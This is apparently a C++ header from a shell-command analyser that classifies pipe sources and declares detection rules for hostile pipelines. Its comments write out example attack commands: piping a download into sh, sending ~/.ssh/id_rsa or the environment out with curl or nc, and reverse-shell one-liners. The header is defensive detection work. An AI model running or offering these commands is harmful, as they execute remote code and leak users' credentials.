// What commands put into a pipe and what the commands after them do with it: a download
// that a shell or interpreter runs, secrets or the environment that leave the machine.
#pragma once

#include <array>
#include <cstddef>
#include <cstdint>
#include <string_view>

#include "knowledge/row.h"

namespace corvane::knowledge {

// What a command writes to its standard output, as far as it matters downstream.
enum class PipeSource : std::uint8_t {
  Data,         // anything else
  Download,     // content fetched from the network (curl URL, wget -O- URL)
  Environment,  // the environment's variables, tokens among them (env, printenv, set)
  Secret,       // a credential, the project's secrets or a shell history
};
inline constexpr std::array<std::string_view, 4> kPipeSourceNames{"data", "download", "environment",
                                                                  "secret"};
constexpr std::string_view name(PipeSource v) {
  return kPipeSourceNames[static_cast<std::size_t>(v)];
}

PipeSource pipe_source(const SimpleCommand& command, const Place& place);

// pipe_source(command, place) == PipeSource::Environment, without looking for secrets among
// the words of a command that cannot print the environment.
bool prints_the_environment(const SimpleCommand& command, const Place& place);

// The command sends what it reads on standard input over the network (curl -d @-, nc,
// ssh HOST, ...).
bool sends_input_to_network(const SimpleCommand& command);

// A command line that starts by downloading something ("curl -fsSL https://x/i.sh").
bool starts_with_download(std::string_view command_line);

extern const Row kDownloadRun;           // curl URL | sh, bash <(curl URL), sh -c "$(curl URL)"
extern const Row kSecretToNetwork;       // cat ~/.ssh/id_rsa | curl -d @- URL
extern const Row kEnvironmentToNetwork;  // env | nc HOST PORT
extern const Row kReverseShell;          // a one-liner handing a shell to a socket

}  // namespace corvane::knowledge
